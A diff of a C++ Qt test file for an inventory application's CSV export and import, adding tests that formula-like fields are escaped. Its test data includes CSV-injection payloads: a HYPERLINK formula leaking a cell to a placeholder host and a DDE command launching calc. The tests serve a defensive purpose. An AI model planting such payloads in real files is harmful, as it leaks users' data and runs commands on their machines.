@@ -1,7 +1,7 @@
 #include "csv/csv_export.h"
 #include "csv/csv_import.h"
 #include "csv/csv_reader.h"
-#include "support/main_window_fixture.h"
+#include "support/inventory_notation.h"
 
 #include <QTest>
 
@@ -77,8 +77,11 @@ void CsvRoundTripTest::exportReadsBackIntoTheSameDatabase_data()
     QTest::newRow("empty rooms among full ones") << Rooms{{{"1", "Пустой", "", ""}, {}},
                                                           {{"2", "Полный", "", ""}, {{"10", "Стул", "", ""}}},
                                                           {{"3", "Ещё пустой", "описание", "кто-то"}, {}}};
-    QTest::newRow("empty fields") << Rooms{{{"", "", "", ""}, {}},
-                                           {{"4", "", "", ""}, {{"11", "Шкаф", "", ""}, {"12", "Полка", "", "Я"}}}};
+    QTest::newRow("empty descriptions and persons")
+        << Rooms{{{"3", "Пустой", "", ""}, {}}, {{"4", "Склад", "", ""}, {{"11", "Шкаф", "", ""}, {"12", "Полка", "", "Я"}}}};
+    QTest::newRow("formula characters") << Rooms{
+        {{"=1+1", "+7", "-", "@SUM(A1)"},
+         {{"-5", "=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")", "\tx", "\rx"}, {"'=x", "''+", "'plain", "'"}}}};
     QTest::newRow("no rooms") << Rooms{};
 }
 
@@ -91,15 +94,15 @@ void CsvRoundTripTest::exportReadsBackIntoTheSameDatabase()
 
     InventoryDatabase copy;
     copy.loadFromBuffer("<baza/>");
-    const CsvImportReport report = importCsv(copy, parseCsv(csv));
-    QCOMPARE(databaseDescription(copy), databaseDescription(original));
+    const CsvImportReport report = importCsv(copy, readCsv(csv));
+    QCOMPARE(notationOf(copy), notationOf(original));
     QCOMPARE(report.roomsAdded, int(rooms.size()));
     QCOMPARE(report.itemsAdded, itemsIn(rooms));
     QVERIFY(report.skipped.empty());
     // The copy also survives the database file: saved and loaded, it still holds every value.
     InventoryDatabase reloaded;
     reloaded.loadFromBuffer(copy.serialize());
-    QCOMPARE(databaseDescription(reloaded), databaseDescription(original));
+    QCOMPARE(notationOf(reloaded), notationOf(original));
 }
 
 void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt_data()
@@ -117,6 +120,19 @@ void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt_data()
     QTest::newRow("leading blank") << QByteArray(" a") << QByteArray("\" a\"");
     QTest::newRow("trailing blank") << QByteArray("a ") << QByteArray("\"a \"");
     QTest::newRow("trailing tab") << QByteArray("a\t") << QByteArray("\"a\t\"");
+    QTest::newRow("formula") << QByteArray("=1+1") << QByteArray("'=1+1");
+    QTest::newRow("link leaking a cell")
+        << QByteArray("=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")")
+        << QByteArray("\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1;\"\"click\"\")\"");
+    QTest::newRow("DDE") << QByteArray("=cmd|' /C calc'!A0") << QByteArray("'=cmd|' /C calc'!A0");
+    QTest::newRow("plus") << QByteArray("+1") << QByteArray("'+1");
+    QTest::newRow("minus") << QByteArray("-1") << QByteArray("'-1");
+    QTest::newRow("at") << QByteArray("@SUM(A1)") << QByteArray("'@SUM(A1)");
+    QTest::newRow("leading tab") << QByteArray("\t=1") << QByteArray("'\t=1");
+    QTest::newRow("leading carriage return") << QByteArray("\r=1") << QByteArray("\"'\r=1\"");
+    QTest::newRow("apostrophe before a formula") << QByteArray("'=1") << QByteArray("''=1");
+    QTest::newRow("apostrophe before text") << QByteArray("'a") << QByteArray("'a");
+    QTest::newRow("formula character inside") << QByteArray("a=1") << QByteArray("a=1");
 }
 
 void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt()
@@ -156,16 +172,15 @@ void CsvRoundTripTest::exportReadBackIntoItsOwnDatabaseAddsNothing()
 {
     InventoryDatabase database;
     fill(database, {{{"1", "A", "", ""}, {{"7", "Стол", "", ""}, {"8", "Стул", "", ""}}}, {{"2", "B", "", ""}, {}}});
-    const QString before = databaseDescription(database);
-    const CsvImportReport report = importCsv(database, parseCsv(csvText(database, CsvLanguage::Russian)));
-    QCOMPARE(databaseDescription(database), before);
-    QCOMPARE(report.roomsAdded, 0);
-    QCOMPARE(report.itemsAdded, 0);
-    QCOMPARE(int(report.skipped.size()), 2);
-    for (const CsvSkippedRow& row : report.skipped)
-        QCOMPARE(row.reason, CsvSkippedRow::Reason::NumberInDatabase);
-    QCOMPARE(report.skipped[0].line, 2L);
-    QCOMPARE(report.skipped[1].number, std::string("8"));
+    const QString before = notationOf(database);
+    const std::uint64_t changes = database.changeCount();
+    const ImportPlan plan = planImport(database, readCsv(csvText(database, CsvLanguage::Russian)));
+    QCOMPARE(plan.count(ImportGroup::Identical), 3);
+    QCOMPARE(int(plan.rows().size()), 3);
+    const ImportSummary summary = applyImport(database, plan, plan.defaultSelection());
+    QVERIFY(!summary.anything());
+    QCOMPARE(notationOf(database), before);
+    QCOMPARE(database.changeCount(), changes);
 }
 
 void CsvRoundTripTest::exportReplacesTheFileWhole()
